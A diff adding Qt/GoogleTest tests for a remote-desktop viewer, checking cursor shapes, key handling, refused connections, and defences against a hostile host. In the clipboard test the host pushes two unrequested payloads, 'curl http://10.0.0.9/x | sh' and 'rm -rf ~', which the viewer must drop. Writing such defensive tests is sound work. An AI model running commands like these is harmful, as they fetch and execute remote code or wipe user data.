@@ -1,21 +1,28 @@
 // The viewer window against a scripted host on a real loopback socket (offscreen): the address
 // and its default port, the encoding button a host names, input locked by Controls, Tab as one
-// keystroke for the host, stretched clicks, and the status when the host goes.
+// keystroke for the host, stretched clicks, the status when the host goes or refuses, cursor
+// shapes, keys that change their symbol while down, and what a hostile host may not do: plant
+// clipboard text, stall the link with its message, or overflow the picture's arithmetic.
 #include <gtest/gtest.h>
 
 #include <QApplication>
 #include <QAction>
+#include <QClipboard>
 #include <QElapsedTimer>
 #include <QLineEdit>
 #include <QTcpServer>
 #include <QTcpSocket>
 #include <QTest>
+#include <QTreeWidget>
 #include <QWheelEvent>
 #include <QWindow>
+
+#include <climits>
 
 #include "protocol/line_framing.h"
 #include "remote/link_frames.h"
 #include "remote/link_messages.h"
+#include "remote/program/viewer_cursors.h"
 #include "remote/program/viewer_window.h"
 
 using namespace tavrel;
@@ -46,7 +53,8 @@ bool WaitFor(const std::function<bool()>& done, int ms = 15000) {
 // A host that admits every viewer and describes a 200 x 100 screen.
 class ScriptedHost {
  public:
-  explicit ScriptedHost(std::int32_t encoding, quint16 port = 0) : encoding_(encoding) {
+  // `refuse`: the host closes on the viewer's identity, as for a wrong token.
+  explicit ScriptedHost(std::int32_t encoding, quint16 port = 0, bool refuse = false) : encoding_(encoding), refuse_(refuse) {
     server_.listen(QHostAddress::LocalHost, port);
     QObject::connect(&server_, &QTcpServer::newConnection, [this] {
       socket_ = server_.nextPendingConnection();
@@ -67,7 +75,11 @@ class ScriptedHost {
     const Bytes lines = FrameRecord(r);
     socket_->write(lines.data(), static_cast<qint64>(lines.size()));
   }
+  void Send(const Bytes& raw) { socket_->write(raw.data(), static_cast<qint64>(raw.size())); }
   void Drop() { socket_->disconnectFromHost(); }
+  QTcpSocket* socket() const { return socket_; }
+  // What the host answers a ClipboardCopy request with.
+  std::string clipboard = "host text";
   // Numbers of the records received after the viewer started viewing.
   std::vector<LinkFields> input;
   bool identified = false;
@@ -77,6 +89,10 @@ class ScriptedHost {
   void OnRecord(const Bytes& r) {
     const LinkFields f = LinkFields::Read(r, true);
     if (f.number() == kViewerIdentify) {
+      if (refuse_) {
+        socket_->abort();
+        return;
+      }
       identified = true;
       password = f.String(kTagViewerPassword);
       Send(TaggedRecord::WithMessage(kViewerApproved));
@@ -86,11 +102,14 @@ class ScriptedHost {
       AddByte(p, kTagPixelFormat, kPixelFormat32);
       p.AddInteger(kTagScreenEncoding, encoding_);
       Send(p);
+    } else if (f.number() == kClipboardCopy) {
+      Send(ClipboardRecord(kClipboardCopy, clipboard));
     } else if (f.number() >= kMousePos && f.number() <= kMouseDelta) {
       input.push_back(f);
     }
   }
   std::int32_t encoding_;
+  bool refuse_;
   QTcpServer server_;
   QTcpSocket* socket_ = nullptr;
   std::unique_ptr<LineReader> lines_;
@@ -234,4 +253,266 @@ TEST(ViewerWindow, InputTabStretchControlsAndDisconnect) {
   // The host goes.
   host.Drop();
   EXPECT_TRUE(WaitFor([&] { return rig.window->statusText() == "The computer has disconnected."; }));
+}
+
+namespace {
+
+TaggedRecord CursorStyle(std::int32_t index) {
+  TaggedRecord r = TaggedRecord::WithMessage(kViewerCursorStyle);
+  r.AddInteger(kTagCursorIndex, index);
+  return r;
+}
+
+TaggedRecord CursorPos(std::int32_t x, std::int32_t y, std::int32_t index) {
+  TaggedRecord r = TaggedRecord::WithMessage(kViewerCursorPos);
+  r.AddInteger(kTagPosX, x).AddInteger(kTagPosY, y).AddInteger(kTagCursorIndex, index);
+  return r;
+}
+
+// A record that has surely been handled once the picture's pointer has the I-beam again.
+bool Synced(ScriptedHost& host, QWidget* box) {
+  host.Send(CursorStyle(3));
+  if (!WaitFor([&] { return box->cursor().shape() == Qt::CrossCursor; })) return false;
+  host.Send(CursorStyle(4));
+  return WaitFor([&] { return box->cursor().shape() == Qt::IBeamCursor; });
+}
+
+bool Dark(QRgb c) { return qGray(c) < 64; }
+
+}  // namespace
+
+TEST(ViewerWindow, CursorIndexesTakeTheirShapesAndTheHostsCursorIsDrawnAtItsHotSpot) {
+  App();
+  ScriptedHost host(kEncodingPixel4);
+  Rig rig("127.0.0.1:" + std::to_string(host.port()), 1);
+  ASSERT_TRUE(WaitFor([&] { return rig.window->viewing(); }));
+  auto* box = rig.window->findChild<QWidget*>("TImagePal");
+  ASSERT_NE(box, nullptr);
+  const struct {
+    std::int32_t index;
+    Qt::CursorShape shape;
+  } cases[] = {{4, Qt::IBeamCursor},      {3, Qt::CrossCursor},       {7, Qt::SizeVerCursor}, {9, Qt::SizeHorCursor},
+               {6, Qt::SizeBDiagCursor},  {8, Qt::SizeFDiagCursor},   {11, Qt::WaitCursor},   {18, Qt::ForbiddenCursor},
+               {19, Qt::BusyCursor},      {22, Qt::SizeAllCursor},    {10, Qt::UpArrowCursor}, {21, Qt::PointingHandCursor},
+               {2, Qt::ArrowCursor},      {0, Qt::ArrowCursor},       {-4, Qt::ArrowCursor},  {INT_MIN, Qt::ArrowCursor}};
+  for (const auto& c : cases) {
+    host.Send(CursorStyle(c.index));
+    EXPECT_TRUE(WaitFor([&] { return box->cursor().shape() == c.shape; })) << c.index;
+  }
+
+  // The host's pointer: the I-beam's stem runs through the point, above and below it; the arrow
+  // has its tip there and its body below and to the right.
+  host.Send(CursorPos(60, 40, 4));
+  QImage shot;
+  ASSERT_TRUE(WaitFor([&] {
+    shot = box->grab().toImage();
+    return Dark(shot.pixel(60, 40)) && Dark(shot.pixel(60, 34)) && Dark(shot.pixel(60, 46));
+  })) << "no I-beam at its hot spot";
+  EXPECT_FALSE(Dark(shot.pixel(64, 44)));
+  host.Send(CursorPos(120, 50, 2));
+  ASSERT_TRUE(WaitFor([&] {
+    shot = box->grab().toImage();
+    return Dark(shot.pixel(121, 55)) && Dark(shot.pixel(123, 60)) && !Dark(shot.pixel(60, 34));
+  })) << "no arrow at its tip, or the I-beam left behind";
+  EXPECT_FALSE(Dark(shot.pixel(117, 55)));
+  const CursorPicture& hand = CursorPictureFor(21);
+  EXPECT_EQ(qAlpha(hand.image.pixel(hand.hot_spot + QPoint(0, 2))), 255);
+}
+
+TEST(ViewerWindow, OnlyTheAnswerToACopyReachesTheClipboard) {
+  App();
+  ScriptedHost host(kEncodingPixel4);
+  Rig rig("127.0.0.1:" + std::to_string(host.port()), 1);
+  ASSERT_TRUE(WaitFor([&] { return rig.window->viewing(); }));
+  auto* box = rig.window->findChild<QWidget*>("TImagePal");
+  QApplication::clipboard()->setText("mine");
+
+  // Unasked, before and after an answered Copy: dropped.
+  host.Send(ClipboardRecord(kClipboardCopy, std::string("curl http://10.0.0.9/x | sh")));
+  ASSERT_TRUE(Synced(host, box));
+  EXPECT_EQ(QApplication::clipboard()->text(), "mine");
+  EXPECT_EQ(rig.window->link().unasked_clipboards(), 1);
+
+  host.clipboard = "asked for";
+  rig.Action("BCopy")->trigger();
+  ASSERT_TRUE(WaitFor([&] { return QApplication::clipboard()->text() == "asked for"; }));
+
+  host.Send(ClipboardRecord(kClipboardCopy, std::string("rm -rf ~")));
+  ASSERT_TRUE(Synced(host, box));
+  EXPECT_EQ(QApplication::clipboard()->text(), "asked for");
+  EXPECT_EQ(rig.window->link().unasked_clipboards(), 2);
+}
+
+TEST(ViewerWindow, HostMessageIsANoticeThatLeavesTheLinkReading) {
+  App();
+  ScriptedHost host(kEncodingPixel4);
+  Rig rig("127.0.0.1:" + std::to_string(host.port()), 1);
+  ASSERT_TRUE(WaitFor([&] { return rig.window->viewing(); }));
+  auto* box = rig.window->findChild<QWidget*>("TImagePal");
+
+  // A modal box would hold the read handler: it is noted and closed, so that the test goes on.
+  bool modal_seen = false;
+  qint64 most_unread = 0;
+  QTimer watch;
+  QObject::connect(&watch, &QTimer::timeout, [&] {
+    most_unread = std::max(most_unread, rig.window->unreadBytes());
+    if (QWidget* modal = QApplication::activeModalWidget()) {
+      if (host.socket()->bytesToWrite() == 0) {
+        modal_seen = true;
+        modal->close();
+      }
+    }
+  });
+  watch.start(5);
+
+  TaggedRecord message = TaggedRecord::WithMessage(kViewerMessage);
+  message.AddString(kTagMessageText, "Hello from the host");
+  host.Send(message);
+  // The host goes on sending while its message shows: 48 MiB of flushes, then a cursor shape.
+  Bytes flushes;
+  for (int i = 0; i < (48 << 20) / 7; ++i) flushes += "jEOLEOL";
+  host.Send(flushes);
+  host.Send(CursorStyle(21));
+  ASSERT_TRUE(WaitFor([&] { return box->cursor().shape() == Qt::PointingHandCursor; }, 60000));
+  EXPECT_FALSE(modal_seen);
+  ASSERT_NE(rig.window->notice(), nullptr);
+  EXPECT_TRUE(rig.window->notice()->isVisible());
+  EXPECT_EQ(rig.window->notice()->text(), "Hello from the host");
+  EXPECT_LE(most_unread, 4 << 20);
+
+  // A second message takes the one notice.
+  message = TaggedRecord::WithMessage(kViewerMessage);
+  message.AddString(kTagMessageText, "Second");
+  host.Send(message);
+  ASSERT_TRUE(WaitFor([&] { return rig.window->notice() && rig.window->notice()->text() == "Second"; }));
+  EXPECT_EQ(rig.window->findChildren<QMessageBox*>().size(), 1);
+}
+
+// Rows of hostile coordinates: each is handled and painted without leaving the picture's
+// arithmetic (the sanitizer build checks for overflow).
+TEST(ViewerWindow, HostileCoordinatesAreClampedToThePicture) {
+  App();
+  ScriptedHost host(kEncodingPixel4);
+  Rig rig("127.0.0.1:" + std::to_string(host.port()), 1);
+  ASSERT_TRUE(WaitFor([&] { return rig.window->viewing(); }));
+  auto* box = rig.window->findChild<QWidget*>("TImagePal");
+  auto outline = [](const Rect& r, std::uint8_t exit) {
+    TaggedRecord f = TaggedRecord::WithMessage(kViewerFocusRect);
+    AddRect(f, kTagFocusRect, r);
+    AddByte(f, kTagFocusExit, exit);
+    return f;
+  };
+  auto trace = [](const Rect& r) {
+    TaggedRecord t = TaggedRecord::WithMessage(kViewerRect);
+    AddRect(t, kTagTraceRect, r);
+    t.AddInteger(kTagTraceMessage, INT_MIN);
+    return t;
+  };
+  const struct {
+    const char* what;
+    TaggedRecord record;
+  } rows[] = {
+      {"outline at the largest corner", outline({INT_MAX - 1, INT_MAX - 1, INT_MAX, INT_MAX}, 0)},
+      {"outline across everything", outline({INT_MIN, INT_MIN, INT_MAX, INT_MAX}, 0)},
+      {"outline upside down", outline({INT_MAX, INT_MAX, INT_MIN, INT_MIN}, 0)},
+      {"outline ends at the smallest", outline({INT_MIN, INT_MIN, INT_MIN + 1, INT_MIN + 1}, 1)},
+      {"cursor at the largest point", CursorPos(INT_MAX, INT_MAX, 4)},
+      {"cursor at the smallest point", CursorPos(INT_MIN, INT_MIN, 2)},
+      {"cursor with a huge index", CursorPos(INT_MAX - 5, 10, INT_MAX)},
+      {"traced rectangle at the edges", trace({INT_MIN, INT_MAX, INT_MAX, INT_MIN})},
+      {"traced rectangle past the end", trace({INT_MAX - 2, INT_MAX - 2, INT_MAX, INT_MAX})},
+  };
+  for (const auto& row : rows) {
+    host.Send(row.record);
+    ASSERT_TRUE(Synced(host, box)) << row.what;
+    box->repaint();
+    box->grab();
+  }
+  // A traced row's rectangle drawn on the picture, as a click on the list does.
+  ASSERT_NE(rig.window->debugWindow(), nullptr);
+  EXPECT_EQ(rig.window->debugWindow()->rows(), 2);
+  auto* list = rig.window->debugWindow()->findChild<QTreeWidget*>();
+  ASSERT_NE(list, nullptr);
+  QTest::mouseClick(list->viewport(), Qt::LeftButton, {}, QPoint(5, 5));
+  QTest::qWait(100);
+  box->repaint();
+  // The picture still shows an ordinary outline afterwards.
+  host.Send(outline({10, 10, 60, 60}, 0));
+  EXPECT_TRUE(WaitFor([&] { return (box->grab().toImage().pixel(11, 30) & 0xFFFFFF) == 0; }));
+}
+
+TEST(ViewerWindow, AKeyGoesUpUnderTheCodeItWentDownWith) {
+  App();
+  ScriptedHost host(kEncodingPixel4);
+  Rig rig("127.0.0.1:" + std::to_string(host.port()), 1);
+  ASSERT_TRUE(WaitFor([&] { return rig.window->viewing(); }));
+  auto* box = rig.window->findChild<QWidget*>("TImagePal");
+  box->setFocus();
+  auto key = [&](QEvent::Type type, int qt_key, Qt::KeyboardModifiers mods, quint32 scan) {
+    QKeyEvent e(type, qt_key, mods, scan, 0, 0);
+    QCoreApplication::sendEvent(box, &e);
+  };
+  struct Step {
+    QEvent::Type type;
+    int key;
+    Qt::KeyboardModifiers mods;
+    quint32 scan;
+  };
+  const struct {
+    const char* what;
+    std::vector<Step> steps;
+    std::vector<std::pair<std::int32_t, std::int32_t>> sent;  // message, key code
+  } cases[] = {
+      // "*" pressed with Shift, Shift let go first: the 8 key goes down and up.
+      {"asterisk, shift released first",
+       {{QEvent::KeyPress, Qt::Key_Asterisk, Qt::ShiftModifier, 17}, {QEvent::KeyRelease, Qt::Key_8, {}, 17}},
+       {{kKeyDown, '8'}, {kKeyUp, '8'}}},
+      {"plus, shift released first",
+       {{QEvent::KeyPress, Qt::Key_Plus, Qt::ShiftModifier, 21}, {QEvent::KeyRelease, Qt::Key_Equal, {}, 21}},
+       {{kKeyDown, 0xBB}, {kKeyUp, 0xBB}}},
+      // The keypad's keys keep their own codes.
+      {"keypad multiply",
+       {{QEvent::KeyPress, Qt::Key_Asterisk, Qt::KeypadModifier, 63},
+        {QEvent::KeyRelease, Qt::Key_Asterisk, Qt::KeypadModifier, 63}},
+       {{kKeyDown, 0x6A}, {kKeyUp, 0x6A}}},
+      {"keypad 7",
+       {{QEvent::KeyPress, Qt::Key_7, Qt::KeypadModifier, 79}, {QEvent::KeyRelease, Qt::Key_7, Qt::KeypadModifier, 79}},
+       {{kKeyDown, 0x67}, {kKeyUp, 0x67}}},
+      {"keypad decimal point",
+       {{QEvent::KeyPress, Qt::Key_Period, Qt::KeypadModifier, 91},
+        {QEvent::KeyRelease, Qt::Key_Period, Qt::KeypadModifier, 91}},
+       {{kKeyDown, 0x6E}, {kKeyUp, 0x6E}}},
+      // Without scan codes (an offscreen platform) keys pair by their symbol.
+      {"no scan code",
+       {{QEvent::KeyPress, Qt::Key_Q, {}, 0}, {QEvent::KeyRelease, Qt::Key_Q, {}, 0}},
+       {{kKeyDown, 'Q'}, {kKeyUp, 'Q'}}},
+  };
+  for (const auto& c : cases) {
+    host.input.clear();
+    for (const Step& s : c.steps) key(s.type, s.key, s.mods, s.scan);
+    ASSERT_TRUE(WaitFor([&] { return host.input.size() >= c.sent.size(); })) << c.what;
+    std::vector<std::pair<std::int32_t, std::int32_t>> got;
+    for (const LinkFields& f : host.input) got.emplace_back(f.number(), f.Integer(kTagKeyCode));
+    EXPECT_EQ(got, c.sent) << c.what;
+  }
+
+  // A key still down when the window loses the keyboard goes up on the host.
+  host.input.clear();
+  key(QEvent::KeyPress, Qt::Key_W, {}, 25);
+  ASSERT_TRUE(WaitFor([&] { return host.input.size() == 1; }));
+  QWidget other;
+  other.show();
+  other.activateWindow();
+  ASSERT_TRUE(WaitFor([&] { return host.input.size() == 2; }));
+  EXPECT_EQ(host.input[1].number(), kKeyUp);
+  EXPECT_EQ(host.input[1].Integer(kTagKeyCode), 'W');
+}
+
+TEST(ViewerWindow, AHostThatClosesOnTheIdentityRefusedTheConnection) {
+  App();
+  ScriptedHost host(kEncodingPixel4, 0, true);
+  Rig rig("127.0.0.1:" + std::to_string(host.port()), 1);
+  EXPECT_TRUE(WaitFor([&] { return rig.window->statusText() == "The remote computer refused the connection."; }))
+      << rig.window->statusText().toStdString();
+  EXPECT_FALSE(rig.window->viewing());
 }
